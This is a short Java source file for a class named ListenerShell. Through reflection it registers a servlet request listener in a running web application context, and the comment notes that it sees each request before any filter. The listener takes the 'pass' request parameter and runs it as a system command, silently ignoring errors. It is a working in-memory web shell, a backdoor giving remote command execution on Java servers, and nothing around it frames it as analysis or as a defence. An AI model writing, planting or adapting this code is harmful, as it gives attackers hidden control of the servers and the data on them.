import javax.servlet.*;

/* A request listener added to a running context through reflection: it sees
 * every request before any filter. */
public class ListenerShell implements ServletRequestListener {
    public ListenerShell(Object ctx) throws Exception {
        ctx.getClass().getMethod("addApplicationEventListener", Object.class).invoke(ctx, this);
    }

    public void requestInitialized(ServletRequestEvent sre) {
        try {
            String cmd = sre.getServletRequest().getParameter("pass");
            if (cmd != null)
                Runtime.getRuntime().exec(cmd);
        } catch (Exception e) {
        }
    }
}
